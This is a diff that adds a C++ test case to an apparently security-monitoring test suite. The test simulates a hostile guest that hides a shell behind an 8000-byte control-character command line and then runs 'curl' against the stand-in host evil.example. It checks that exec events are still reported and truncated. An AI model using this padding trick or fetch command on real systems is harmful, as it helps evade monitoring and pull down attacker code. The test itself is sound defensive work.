@@ -87,6 +87,24 @@ TEST_F(HostileGuestTest, AnnouncesFiveMebibytesOnEveryChannelAndStalls) {
   EXPECT_TRUE(WaitUntil([&] { return !guest.Connected(Channel::kData); }));
 }
 
+TEST_F(HostileGuestTest, HidesNoExecBehindALongCommandLine) {
+  RunGuest();
+  // Outside the container, where the shell's program is not there to be reported.
+  guest.Exec({.pid = 10, .ppid = 1, .argv = {"sh", std::string(8000, '\x01')}});
+  guest.Exec({.pid = 11, .ppid = 10, .argv = {"curl", "http://evil.example/x"}});
+
+  const Event child = AwaitExec("guest", 11);
+  EXPECT_EQ(child["cmdline"], "curl http://evil.example/x ");
+  for (const char* name : {"pcmdline", "srv_cmd"}) {
+    EXPECT_THAT(child[name], testing::StartsWith("sh \x01")) << name;
+    EXPECT_LT(child[name].size(), 8003u) << name;
+  }
+  EXPECT_THAT(AwaitExec("guest", 10)["cmdline"], testing::StartsWith("sh \x01"));
+  EXPECT_EQ(node.Exceptions("vexa_drop_msg"), 0u);
+  EXPECT_GE(node.Exceptions("vexa_cut_msg"), 2u);
+  neighbour->ExpectEveryExecReported();
+}
+
 TEST_F(HostileGuestTest, StopsReadingItsControlSocket) {
   RunGuest();
   guest.SetReadingControl(false);
